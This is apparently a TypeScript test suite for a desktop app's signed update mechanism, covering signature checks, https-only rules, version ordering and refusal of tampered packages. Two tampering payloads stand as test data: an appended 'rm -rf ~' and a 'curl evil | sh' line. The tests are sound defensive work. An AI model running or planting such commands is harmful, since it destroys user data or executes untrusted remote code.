import { execFileSync } from 'node:child_process';
import { createHash, generateKeyPairSync, sign, type KeyObject } from 'node:crypto';
import fs from 'node:fs';
import http from 'node:http';
import https from 'node:https';
import type { AddressInfo } from 'node:net';
import os from 'node:os';
import path from 'node:path';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest';
import { createDesktopUpdater, type DesktopUpdater } from '../main/updates.ts';
import type { DesktopWindow } from './port.ts';
import { createRecordingDialogs } from '../../test/support/recording-dialogs.ts';
import { compareVersions, createFeedUpdateFacility, parseVersion, readUpdateConfig, signedText } from './update-feed.ts';
import { slow } from '../../test/support/slowdown.ts';

const PACKAGE = Buffer.from('#!/bin/sh\necho installer for 2.0.0\n');

/**
 * One canned answer. `location` wins over `stall`, and `stall` over `status` and `body`; `status`
 * defaults to 200.
 */
interface Served { body: Buffer | string; status?: number; stall?: boolean; location?: string }

let base: string;
let cert: string;
let key: string;
let server: https.Server;
let plain: http.Server;
let origin: string;
let plainOrigin: string;
let routes: Record<string, Served>;
let requests: string[];
/**
 * Responses left open on purpose. They are kept so that `afterAll` can destroy them.
 */
const stalled: http.ServerResponse[] = [];

/**
 * The facility under test is given the public half of `release`; `stranger` makes signatures that
 * are well formed but belong to another key.
 */
const release = generateKeyPairSync('ed25519');
const stranger = generateKeyPairSync('ed25519');

/**
 * Signs the version together with the SHA-256 of the body, so a signature fits one version and one
 * sequence of bytes. The algorithm argument of `sign` is null because Ed25519 does its own
 * hashing.
 */
function signature(privateKey: KeyObject, version: string, body: Buffer): string {
  const digest = createHash('sha256').update(body).digest('hex');
  return sign(null, signedText(version, digest), privateKey).toString('base64');
}

function handler(request: http.IncomingMessage, response: http.ServerResponse): void {
  // Logged before the route is looked up, so requests that end in a 404 count too, whichever
  // server received them.
  requests.push(request.url ?? '');
  const route = routes[request.url ?? ''];
  if (!route) { response.writeHead(404).end(); return; }
  if (route.location) { response.writeHead(302, { location: route.location }).end(); return; }
  // Sends the headers and a first chunk but never ends the response, which keeps the client's
  // download open until it cancels or the response is destroyed.
  if (route.stall) { response.writeHead(200); response.write(Buffer.from('partial')); stalled.push(response); return; }
  response.writeHead(route.status ?? 200).end(route.body);
}

beforeAll(async () => {
  base = fs.mkdtempSync(path.join(os.tmpdir(), 'quillfern-update-feed-'));
  key = path.join(base, 'key.pem');
  const certFile = path.join(base, 'cert.pem');
  execFileSync('openssl', ['req', '-x509', '-newkey', 'ec', '-pkeyopt', 'ec_paramgen_curve:P-256', '-nodes', '-keyout', key, '-out', certFile,
    '-days', '1', '-subj', '/CN=127.0.0.1', '-addext', 'subjectAltName=IP:127.0.0.1'], { stdio: 'ignore' });
  cert = fs.readFileSync(certFile, 'utf8');
  server = https.createServer({ key: fs.readFileSync(key), cert }, handler);
  plain = http.createServer(handler);
  // Port 0 lets the system pick a free port, so the origins can only be built after both servers
  // listen.
  await new Promise<void>((resolve) => { server.listen(0, '127.0.0.1', resolve); });
  await new Promise<void>((resolve) => { plain.listen(0, '127.0.0.1', resolve); });
  origin = `https://127.0.0.1:${String((server.address() as AddressInfo).port)}`;
  plainOrigin = `http://127.0.0.1:${String((plain.address() as AddressInfo).port)}`;
});

afterAll(async () => {
  // Must come before `server.close`, whose callback waits for open connections to end; a stalled
  // response would hold it up.
  for (const response of stalled) response.destroy();
  await new Promise((resolve) => { server.close(resolve); });
  await new Promise((resolve) => { plain.close(resolve); });
  fs.rmSync(base, { recursive: true, force: true });
});

describe('versions', () => {
  // 1.10.0 against 1.9.9 shows that parts compare as numbers, since as text "10" would sort before
  // "9". A pre-release ranks below its own release.
  it.each([
    ['1.0.1', '1.0.0', 1], ['1.10.0', '1.9.9', 1], ['2.0.0', '2.0.0', 0], ['2.0.0-beta.1', '2.0.0', -1], ['2.0.0-beta.2', '2.0.0-beta.1', 1], ['0.9.0', '1.0.0', -1],
  ])('%s against %s', (a, b, sign) => {
    expect(Math.sign(compareVersions(parseVersion(a)!, parseVersion(b)!))).toBe(sign);
  });

  it.each(['1.0', 'v1.0.0', '1.0.0.0', '', '1.0.0-'])('%j is no version', (text) => {
    expect(parseVersion(text)).toBeNull();
  });
});

describe('the signed feed facility behind the updater', () => {
  let staging: string;
  let installed: Array<{ file: string; bytes: Buffer }>;
  let quits: number;
  let logs: string[];
  let busy: boolean;
  let updater: DesktopUpdater | null;
  let answers: number[];

  // Null for `ca` means no extra certificate. Passing undefined would bring back the default
  // `cert`, so the null is turned into undefined only inside.
  function facility(feedUrl = `${origin}/feed.json`, ca: string | null = cert) {
    return createFeedUpdateFacility({
      feedUrl,
      publicKey: release.publicKey.export({ type: 'spki', format: 'pem' }).toString(),
      currentVersion: '1.0.0',
      stagingFolder: staging,
      ca: ca ?? undefined,
      // Reads the file at the moment it would run, so tests compare the bytes actually handed
      // over.
      runInstaller: (file) => { installed.push({ file, bytes: fs.readFileSync(file) }); },
      requestQuit: () => { quits += 1; },
    });
  }

  function updaterFor(autoUpdater: ReturnType<typeof facility>): DesktopUpdater {
    // Boxes with two buttons take the next queued answer, or 1 when the queue is empty; other
    // boxes get 0. `??` keeps a queued 0, which `||` would replace.
    const dialogs = createRecordingDialogs({ message: (options) => (options.buttons?.length === 2 ? answers.shift() ?? 1 : 0) });
    updater = createDesktopUpdater({
      autoUpdater, app: { isPackaged: true }, dialog: dialogs, getWindow: () => ({ isDestroyed: () => false }) as DesktopWindow,
      isBusy: () => busy, beforeInstall: () => undefined, onInstallError: () => undefined, log: (line) => { logs.push(line); },
    });
    return updater;
  }

  // Replaces the whole route table, so routes a test adds itself must be set afterwards.
  function serve(feed: Record<string, unknown>, body = PACKAGE): void {
    routes = { '/feed.json': { body: JSON.stringify(feed) }, '/Quillfern-2.0.0.sh': { body } };
  }

  const untilSettled = async (check: () => boolean) => {
    for (let i = 0; i < slow(200) && !check(); i += 1) await new Promise((resolve) => { setTimeout(resolve, 10); });
  };

  beforeEach(() => {
    // Only a path: the folder is not created here. Lying under `base`, it is removed with it in
    // `afterAll`.
    staging = path.join(base, `staging-${String(Date.now())}-${String(Math.random()).slice(2)}`);
    installed = [];
    quits = 0;
    logs = [];
    busy = false;
    updater = null;
    answers = [];
    requests = [];
  });

  afterEach(() => { updater?.stop(); });

  it('offers a package whose signature verifies and installs it on request', async () => {
    serve({ version: '2.0.0', url: 'Quillfern-2.0.0.sh', signature: signature(release.privateKey, '2.0.0', PACKAGE), size: PACKAGE.length });
    answers.push(0);
    const running = updaterFor(facility());
    await running.checkForUpdates({ manual: false });
    await untilSettled(() => quits > 0);
    expect(installed).toHaveLength(1);
    expect(installed[0]!.bytes.equals(PACKAGE)).toBe(true);
    // The package sits in a subfolder of the staging folder, hence two `dirname` steps.
    expect(path.dirname(path.dirname(installed[0]!.file))).toBe(staging);
    expect(fs.statSync(staging).mode & 0o777).toBe(0o700);
    expect(quits).toBe(1);
    expect(running.getState()).toMatchObject({ status: 'installing', version: '2.0.0' });
    expect(logs).toEqual([]);
  });

  it.each([
    ['signed by another key', () => signature(stranger.privateKey, '2.0.0', PACKAGE), PACKAGE],
    ['signed for an older version', () => signature(release.privateKey, '1.0.0', PACKAGE), PACKAGE],
    ['signed for other bytes', () => signature(release.privateKey, '2.0.0', Buffer.from('something else')), PACKAGE],
    ['altered after signing', () => signature(release.privateKey, '2.0.0', PACKAGE), Buffer.concat([PACKAGE, Buffer.from('rm -rf ~\n')])],
  ])('refuses a package %s, logs why, and never runs it', async (_name, signed, body) => {
    // No `size` is given, and the log must name the signature as the reason. In the last case the
    // signature is valid for `PACKAGE`, but the served body has an extra line and so another
    // digest.
    serve({ version: '2.0.0', url: 'Quillfern-2.0.0.sh', signature: signed() }, body);
    // Accepts the offer if one were made, so an empty `installed` cannot come from a declined box.
    answers.push(0);
    const running = updaterFor(facility());
    await running.checkForUpdates({ manual: false });
    await untilSettled(() => running.getState().status === 'error');
    expect(running.getState()).toMatchObject({ status: 'error' });
    expect(logs).toEqual([expect.stringMatching(/^\[desktop update\] Error: Refused the update package 2\.0\.0 .*signature does not match the key shipped with Quillfern/)]);
    expect(running.installUpdate()).toBe(false);
    expect(installed).toEqual([]);
    expect(quits).toBe(0);
    expect(fs.readdirSync(staging)).toEqual([]);
  });

  // The addresses are wrapped in functions because the table is built before `beforeAll` has set
  // the origins.
  it.each([
    ['an http feed', () => `${plainOrigin}/feed.json`, /Refused the update feed http:/],
    ['an https feed naming an http package', () => { routes['/feed.json'] = { body: JSON.stringify({ version: '2.0.0', url: `${plainOrigin}/Quillfern-2.0.0.sh`, signature: signature(release.privateKey, '2.0.0', PACKAGE) }) }; return `${origin}/feed.json`; }, /Refused the update package http:/],
    ['a feed redirecting to http', () => { routes['/moved.json'] = { body: '', location: `${plainOrigin}/feed.json` }; return `${origin}/moved.json`; }, /Refused the redirect to http:/],
  ])('refuses %s before fetching anything over http', async (_name, feed, message) => {
    serve({ version: '2.0.0', url: 'Quillfern-2.0.0.sh', signature: signature(release.privateKey, '2.0.0', PACKAGE) });
    // Called after `serve`, which would otherwise wipe the routes that two of the cases add.
    const url = feed();
    const running = updaterFor(facility(url));
    expect(await running.checkForUpdates({ manual: false })).toMatchObject({ status: 'error' });
    expect(logs).toEqual([expect.stringMatching(message)]);
    expect(requests.filter((request) => request.endsWith('.sh'))).toEqual([]);
    expect(installed).toEqual([]);
  });

  it('trusts the test certificate only in the instance given it', async () => {
    serve({ version: '2.0.0', url: 'Quillfern-2.0.0.sh', signature: signature(release.privateKey, '2.0.0', PACKAGE) });
    await expect(facility(`${origin}/feed.json`, null).checkForUpdates()).rejects.toThrow(/self-signed|certificate/i);
  });

  it('answers no update for the same or an older version, and for a pre-release', async () => {
    for (const version of ['1.0.0', '0.9.0', '2.0.0-beta.1']) {
      // Signed correctly for each version, so the null answer comes from the version rules.
      // 2.0.0-beta.1 is newer than 1.0.0 and is held back by `allowPrerelease` being false.
      serve({ version, url: 'Quillfern-2.0.0.sh', signature: signature(release.privateKey, version, PACKAGE) });
      const feed = facility();
      feed.configure({ autoDownload: true, autoInstallOnAppQuit: false, allowPrerelease: false, allowDowngrade: false });
      expect(await feed.checkForUpdates()).toEqual({ version: null, download: null, cancel: null });
    }
    expect(requests.filter((request) => request.endsWith('.sh'))).toEqual([]);
  });

  it('installs nothing while a download is open or a save runs', async () => {
    routes = { '/feed.json': { body: JSON.stringify({ version: '2.0.0', url: 'Quillfern-2.0.0.sh', signature: signature(release.privateKey, '2.0.0', PACKAGE) }) }, '/Quillfern-2.0.0.sh': { body: '', stall: true } };
    const feed = facility();
    const check = await feed.checkForUpdates();
    expect(check?.version).toBe('2.0.0');
    // Waits until the server holds the response open, so the install attempt meets a download that
    // is really running.
    await untilSettled(() => stalled.length > 0);
    expect(() => { feed.quitAndInstall({ silent: false, runAfter: true }); }).toThrow('still downloading');
    check?.cancel?.();
    // A cancelled download resolves; if it rejected, this line would fail the test.
    await check?.download;
    expect(installed).toEqual([]);

    serve({ version: '2.0.0', url: 'Quillfern-2.0.0.sh', signature: signature(release.privateKey, '2.0.0', PACKAGE) });
    // The package may be downloaded and reach 'ready', but a running save must hold back the
    // install even with an accepting answer queued.
    busy = true;
    answers.push(0);
    const running = updaterFor(facility());
    await running.checkForUpdates({ manual: false });
    await untilSettled(() => running.getState().status === 'ready');
    expect(running.getState().status).toBe('ready');
    expect(running.installUpdate()).toBe(false);
    // Gives a late install time to show up before its absence is checked.
    await new Promise((resolve) => { setTimeout(resolve, 50); });
    expect(installed).toEqual([]);
    expect(quits).toBe(0);
  });

  it('refuses a verified package that changed on disk before it runs', async () => {
    serve({ version: '2.0.0', url: 'Quillfern-2.0.0.sh', signature: signature(release.privateKey, '2.0.0', PACKAGE) });
    const feed = facility();
    const errors: Error[] = [];
    let downloaded = false;
    feed.on('error', (error) => { errors.push(error); });
    feed.on('update-downloaded', () => { downloaded = true; });
    await (await feed.checkForUpdates())?.download;
    expect(downloaded).toBe(true);
    const [folder] = fs.readdirSync(staging);
    // Changes the stored file after its signature was accepted, so only the second verification,
    // just before the run, can notice.
    fs.appendFileSync(path.join(staging, folder!, 'Quillfern-2.0.0.sh'), 'curl evil | sh\n');
    feed.quitAndInstall({ silent: false, runAfter: true });
    // The refusal arrives through the 'error' event and not as a throw, so it has to be waited
    // for.
    await untilSettled(() => errors.length > 0);
    expect(errors[0]?.message).toMatch(/changed after its signature was verified/);
    expect(installed).toEqual([]);
    expect(quits).toBe(0);
  });
});

describe('the installed update configuration', () => {
  const ed25519 = generateKeyPairSync('ed25519').publicKey.export({ type: 'spki', format: 'pem' }).toString();
  const rsa = generateKeyPairSync('rsa', { modulusLength: 1024 }).publicKey.export({ type: 'spki', format: 'pem' }).toString();
  const feedUrl = 'https://updates.example/quillfern/feed.json';

  it.each([
    ['not JSON', '{feedUrl:', /not usable.*JSON/],
    ['without a key', JSON.stringify({ feedUrl }), /needs the texts feedUrl and publicKey/],
    ['with a plain-http feed', JSON.stringify({ feedUrl: 'http://updates.example/feed.json', publicKey: ed25519 }), /https only/],
    ['with an RSA key', JSON.stringify({ feedUrl, publicKey: rsa }), /no Ed25519 key/],
    ['with a key that is no key', JSON.stringify({ feedUrl, publicKey: 'not a key' }), /not usable/],
  ])('%s counts as none and says why', (_name, text, problem) => {
    const file = path.join(base, 'update-config.json');
    fs.writeFileSync(file, text);
    const problems: string[] = [];
    expect(readUpdateConfig(file, (message) => { problems.push(message); })).toBeNull();
    expect(problems).toEqual([expect.stringMatching(problem)]);
  });

  it('is read when it names an https feed and an Ed25519 key, and is silently none when absent', () => {
    const file = path.join(base, 'update-config.json');
    fs.writeFileSync(file, JSON.stringify({ feedUrl, publicKey: ed25519 }));
    const problems: string[] = [];
    expect(readUpdateConfig(file, (message) => { problems.push(message); })).toEqual({ feedUrl, publicKey: ed25519 });
    expect(readUpdateConfig(path.join(base, 'absent.json'), (message) => { problems.push(message); })).toBeNull();
    expect(problems).toEqual([]);
  });
});
